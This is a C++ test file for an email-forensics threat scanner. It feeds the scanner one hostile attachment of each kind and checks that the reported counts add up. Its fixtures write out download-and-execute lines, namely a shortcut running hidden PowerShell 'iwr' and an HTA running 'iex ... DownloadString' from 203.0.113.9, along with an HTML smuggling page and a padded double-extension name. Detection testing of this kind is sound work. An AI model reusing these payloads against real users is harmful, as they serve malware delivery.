// Every attachment ends examined, partly examined or not examined, and the
// counts say so: a writer-built archive of one message per hostile kind
// made here (a Windows shortcut with its shell-link header, a OneNote
// notebook with its signature, an HTML smuggling page, an HTML
// application, a name padded with spaces before ".exe", a gzip past its
// decompression budget, a truncated deflate stream, an encrypted ZIP
// member, ZIPs nested past the depth limit, a picture no check takes).
// One table gives, per attachment, the finding or the not-examined line
// and the state; the results' counts, the status line and the
// THREAT_SCAN_COMPLETE custody line are read back and add up to the
// number of attachments the test put in.
#include <gtest/gtest.h>

#include <fstream>
#include <map>

#include "lib/integrity/custody_log.hpp"
#include "lib/integrity/hashing.hpp"
#include "lib/testing/testing.hpp"
#include "pst/writer/fixture.hpp"
#include "src/evidence/context/evidence_context.hpp"
#include "src/evidence/context/tests/context_fixture.hpp"
#include "src/evidence/custody_sink.hpp"
#include "src/features/threats/core/scan_job.hpp"
#include "src/features/threats/core/workspace_state.hpp"
#include "src/office_threat/tests/hostile_fixtures.hpp"
#include "src/shell/job_board.hpp"

using namespace halvoren;
using namespace halvoren::threats;
namespace fs = std::filesystem;
namespace fx = halvoren::office_threat::fixtures;
using fx::operator+;

namespace {

fx::Blob utf16(std::string_view s) {
  fx::Blob out;
  for (char c : s) out.push_back(static_cast<std::uint8_t>(c)), out.push_back(0);
  return out;
}

// A shortcut: the 76-byte shell-link header (size, class id, flags), then
// the command line a shortcut stores, in UTF-16.
fx::Blob shell_link() {
  fx::Blob b = {0x4C, 0x00, 0x00, 0x00, 0x01, 0x14, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00, 0xC0, 0x00, 0x00, 0x00,
                0x00, 0x00, 0x00, 0x46};
  b.resize(76, 0);
  return b + utf16("C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe -w hidden -c "
                   "iwr http://203.0.113.9/a.ps1");
}

// A notebook: the revision-store signature, then one embedded file object
// (its header GUID) holding a program's name.
fx::Blob onenote() {
  fx::Blob b = {0xE4, 0x52, 0x5C, 0x7B, 0x8C, 0xD8, 0xA7, 0x4D, 0xAE, 0xB1, 0x53, 0x78, 0xD0, 0x29, 0x96, 0xD3};
  b.resize(1024, 0);
  const fx::Blob file_data = {0xE7, 0x16, 0xE3, 0xBD, 0x65, 0x26, 0x11, 0x45,
                              0xA4, 0xC4, 0x8D, 0x4D, 0x0B, 0x7A, 0x9E, 0xAC};
  return b + file_data + fx::blob(" open.hta <script>new ActiveXObject('WScript.Shell')</script>");
}

constexpr std::string_view kSmuggling =
    "<!doctype html><html><body><p>Your invoice is downloading.</p><script>"
    "var b='TVqQAAMAAAAEAAAA//8AALgAAAAAAAAAQAAAAAAAAAAAAAAAAAAAAAAAAAAA';var s=atob(b);"
    "var u=new Uint8Array(s.length);for(var i=0;i<s.length;i++)u[i]=s.charCodeAt(i);"
    "var blob=new Blob([u],{type:'application/octet-stream'});var a=document.createElement('a');"
    "a.href=URL.createObjectURL(blob);a.download='invoice.iso';document.body.appendChild(a);a.click();"
    "</script></body></html>";

constexpr std::string_view kHta =
    "<html><head><HTA:APPLICATION ID=\"upd\" WINDOWSTATE=\"minimize\"/>"
    "<script language=\"VBScript\">Set s = CreateObject(\"WScript.Shell\")\n"
    "s.Run \"powershell -windowstyle hidden -c iex (New-Object Net.WebClient).DownloadString('http://203.0.113.9/x')\"\n"
    "</script></head></html>";

// Bytes that do not compress: a gzip of them cut in half ends early.
fx::Blob noise(std::size_t n) {
  fx::Blob b(n);
  std::uint32_t x = 2463534242u;
  for (auto& c : b) {
    x ^= x << 13, x ^= x >> 17, x ^= x << 5;
    c = static_cast<std::uint8_t>(x);
  }
  return b;
}

fx::Blob nested_zips(int depth) {
  fx::Blob inner = fx::zip_of({{"payload.exe", fx::blob("MZ\x90 program")}});
  for (int level = depth; level >= 1; --level)
    inner = fx::zip_of({{"level" + std::to_string(level) + ".zip", inner}});
  return inner;
}

const ScanFinding* find(const ThreatScanResults& r, std::string_view file, std::string_view title) {
  for (const auto& f : r.findings)
    if (f.filename == file && f.item.title == title) return &f;
  return nullptr;
}

std::string field(const std::string& detail, const std::string& key) {
  const auto at = detail.find(" " + key + "=") != std::string::npos ? detail.find(" " + key + "=") + 1
                  : detail.starts_with(key + "=")                   ? 0
                                                                    : std::string::npos;
  if (at == std::string::npos) return "?";
  const auto from = at + key.size() + 1;
  return detail.substr(from, detail.find(' ', from) - from);
}

}  // namespace

TEST(ThreatCoverage, EveryHostileKindEndsInOneStateAndTheCountsAddUp) {
  halvoren::testing::TempDir dir;
  halvoren::testing::ScopedEnv local{"LOCALAPPDATA", (dir.path() / "appdata").string()};
  halvoren::testing::ScopedEnv roaming{"APPDATA", (dir.path() / "roaming").string()};
  const std::string padded = "invoice.pdf" + std::string(40, ' ') + ".exe";
  fx::Blob cut = fx::gzip_of(noise(200000));
  cut.resize(cut.size() / 2);

  struct Row {
    std::string name;
    fx::Blob bytes;
    std::string says;  // the finding's title, or the not-examined reason
    AttachmentState state;
  };
  const std::vector<Row> table = {
      {"invoice.lnk", shell_link(), "Windows shortcut attachment", AttachmentState::Examined},
      {"minutes.one", onenote(), "OneNote notebook attachment", AttachmentState::Examined},
      {"invoice.html", fx::blob(kSmuggling), "HTML smuggling", AttachmentState::Examined},
      {"update.hta", fx::blob(kHta), "HTML application attachment", AttachmentState::Examined},
      {padded, fx::blob("MZ\x90\x00 This program cannot be run in DOS mode."), "Double extension",
       AttachmentState::Examined},
      {"logs.gz", fx::gzip_of_zeros(65ull << 20), "Decompression bomb suspected", AttachmentState::Partly},
      {"notes.gz", cut, "Compressed stream ENDED EARLY", AttachmentState::Partly},
      {"locked.zip", fx::zip_of({{"invoice.exe", fx::blob("MZ program"), 0, true}}), "Encrypted archive member",
       AttachmentState::Partly},
      {"deep.zip", nested_zips(4), "Nested archive NOT EXAMINED", AttachmentState::Partly},
      {"photo.jpg", fx::Blob{0xFF, 0xD8, 0xFF, 0xE0, 0x00, 0x10, 'J', 'F', 'I', 'F', 0, 1}, "no check for this kind",
       AttachmentState::NotExamined},
  };

  shell::JobBoard board;
  evidence::EvidenceContext context;
  context.set_job_board(&board);
  writer::FixtureStore store;
  const auto inbox = store.folder("Inbox");
  for (const Row& row : table) {
    writer::MessageSpec m{.subject = row.name, .body_text = "see attached"};
    m.attachments = {{row.name, writer::Bytes(row.bytes.begin(), row.bytes.end()), {}, nullptr}};
    store.message(inbox, m);
  }
  const fs::path pst = dir.path() / "kinds.pst";
  store.save(pst);
  context.open(pst);
  evidence::testing_support::settle(context);

  const auto sha = integrity::sha256_file_hex(pst);
  ASSERT_TRUE(sha);
  evidence::CustodySink sink("00000000000000ab", "examiner");
  sink.bind(1, *sha, pst.string());
  ThreatScanRequest rq;
  rq.scope = ScanScope::WholeArchive;
  rq.opener = context.source_opener();
  rq.evidence_path = pst;
  rq.fresh = true;
  std::vector<ThreatScanEvent> events;
  run_threat_scan(rq, [&](ThreatScanEvent e) { events.push_back(std::move(e)); }, {});
  const ScanDone* done = nullptr;
  for (const auto& e : events)
    if (const auto* d = std::get_if<ScanDone>(&e)) done = d;
  ASSERT_NE(done, nullptr);
  const ThreatScanResults& r = done->results;

  std::string all;
  for (const auto& f : r.findings) all += f.filename + " | " + f.item.title + "\n";
  for (const auto& k : r.skips) all += "SKIP " + k.filename + " | " + k.reason + "\n";
  std::map<AttachmentState, std::uint64_t> want;
  for (const Row& row : table) {
    SCOPED_TRACE(row.name);
    ++want[row.state];
    if (row.state == AttachmentState::NotExamined) {
      bool skipped = false;
      for (const auto& k : r.skips) skipped = skipped || (k.filename == row.name && k.reason == row.says);
      EXPECT_TRUE(skipped) << all;
      continue;
    }
    const ScanFinding* f = find(r, row.name, row.says);
    ASSERT_NE(f, nullptr) << all;
    EXPECT_TRUE(f->attachment_id.has_value());
    // Read part-way: the finding carries the partly-examined line.
    const bool partly_line = std::find(f->item.explanation.begin(), f->item.explanation.end(),
                                       threat_findings::kPartlyExaminedLine) != f->item.explanation.end();
    EXPECT_EQ(partly_line, row.state == AttachmentState::Partly);
  }
  // The kinds that run code are findings of their own, at Critical.
  for (const auto& [file, title] : std::vector<std::pair<std::string, std::string>>{
           {"invoice.lnk", "Windows shortcut attachment"},
           {"minutes.one", "OneNote notebook attachment"},
           {"invoice.html", "HTML smuggling"},
           {"update.hta", "HTML application attachment"},
           {padded, "Double extension"},
           {padded, "Executable attachment"}}) {
    const ScanFinding* f = find(r, file, title);
    ASSERT_NE(f, nullptr) << file << " " << title << "\n" << all;
    EXPECT_EQ(f->item.severity, threat_findings::ThreatSeverity::Critical) << file;
  }
  EXPECT_NE(find(r, "invoice.lnk", "Windows shortcut attachment")->item.detail.find("powershell"), std::string::npos);
  EXPECT_NE(find(r, "minutes.one", "OneNote notebook attachment")->item.detail.find("1 embedded file object(s)"),
            std::string::npos);
  EXPECT_NE(find(r, "minutes.one", "OneNote notebook attachment")->item.detail.find("open.hta"), std::string::npos);
  // The page went through the HTML body checks too.
  EXPECT_NE(find(r, "invoice.html", "Script block"), nullptr) << all;
  EXPECT_NE(find(r, padded, "Double extension")->item.detail.find("40 blank character(s) stand before .exe"),
            std::string::npos);

  // The counts: every attachment in exactly one state, the three adding up
  // to the attachments put in; the messages' own items apart.
  EXPECT_EQ(r.examined, want[AttachmentState::Examined]);
  EXPECT_EQ(r.partly_examined, want[AttachmentState::Partly]);
  EXPECT_EQ(threat_findings::attachments_not_examined(r), want[AttachmentState::NotExamined]);
  EXPECT_EQ(r.examined + r.partly_examined + threat_findings::attachments_not_examined(r), table.size());
  EXPECT_EQ(r.headers_examined, 0u);  // no headers, no sender, no HTML body: nothing of the messages counted
  EXPECT_EQ(r.bodies_examined, 0u);
  EXPECT_EQ(threat_findings::items_examined(r), want[AttachmentState::Examined]);
  EXPECT_EQ(threat_findings::partly_examined_count(r), want[AttachmentState::Partly]);
  EXPECT_EQ(threat_findings::items_not_examined(r), want[AttachmentState::NotExamined]);

  // The drain: the status line and THREAT_SCAN_COMPLETE, read back.
  ThreatWorkspaceState st;
  auto [tx, rx] = platform::make_channel<platform::JobEvent<ThreatScanEvent>>();
  for (auto& e : events) tx.send(platform::JobEvent<ThreatScanEvent>{std::move(e)});
  st.events.emplace(std::move(rx));
  st.threat_scan_running = true;
  st.generation = 1;
  st.custody_target = "kinds.pst";
  const auto status = drain_threat_events(st, &sink, 1);
  ASSERT_TRUE(status);
  const std::string text = status->text();
  EXPECT_NE(text.find(std::to_string(want[AttachmentState::Examined]) + " item(s) examined"), std::string::npos) << text;
  EXPECT_NE(text.find(std::to_string(want[AttachmentState::Partly]) + " PARTLY EXAMINED"), std::string::npos) << text;
  EXPECT_NE(text.find(std::to_string(want[AttachmentState::NotExamined]) + " NOT EXAMINED"), std::string::npos) << text;
  sink.flush();
  std::string log;
  for (const auto& seg : integrity::custody_segment_paths(*sha)) {
    std::ifstream in(seg, std::ios::binary);
    log += std::string(std::istreambuf_iterator<char>(in), {});
  }
  const auto at = log.find("\tTHREAT_SCAN_COMPLETE\t");
  ASSERT_NE(at, std::string::npos) << log;
  const std::string line = log.substr(at, log.find('\n', at) - at);
  const std::string detail = line.substr(line.rfind('\t') + 1);
  EXPECT_NE(line.find("\tkinds.pst\t" + detail), std::string::npos) << line;
  EXPECT_EQ(field(detail, "attachments"), std::to_string(want[AttachmentState::Examined])) << detail;
  EXPECT_EQ(field(detail, "attachments_partly"), std::to_string(want[AttachmentState::Partly])) << detail;
  EXPECT_EQ(field(detail, "attachments_unexamined"), std::to_string(want[AttachmentState::NotExamined])) << detail;
  EXPECT_EQ(std::stoull(field(detail, "attachments")) + std::stoull(field(detail, "attachments_partly")) +
                std::stoull(field(detail, "attachments_unexamined")),
            table.size())
      << detail;
  EXPECT_EQ(field(detail, "examined"), std::to_string(want[AttachmentState::Examined])) << detail;
  EXPECT_EQ(field(detail, "partly"), std::to_string(want[AttachmentState::Partly])) << detail;
  EXPECT_EQ(field(detail, "unexamined"), std::to_string(want[AttachmentState::NotExamined])) << detail;
}

// A tar that reaches its 64 MiB read budget cannot arrive as one
// attachment (the scan holds at most 64 MiB of one): its bytes go through
// the scan's own checks of one attachment, and it is partly examined.
TEST(ThreatCoverage, ATarPastItsReadBudgetIsPartlyExamined) {
  std::vector<fx::TarMember> members;
  for (int i = 0; i < 65; ++i) members.push_back({"part" + std::to_string(i) + ".bin", fx::Blob(1u << 20, 'x')});
  const fx::Blob tar = fx::tar_of(members);
  const AttachmentOutcome o = examine_attachment("backup.tar", tar, ThreatEngines{});
  EXPECT_EQ(o.state, AttachmentState::Partly);
  const auto it = std::find_if(o.findings.begin(), o.findings.end(), [](const auto& f) {
    return f.title == "Archive contents PARTLY EXAMINED";
  });
  ASSERT_NE(it, o.findings.end());
  EXPECT_NE(std::find(it->explanation.begin(), it->explanation.end(), threat_findings::kPartlyExaminedLine),
            it->explanation.end());
}
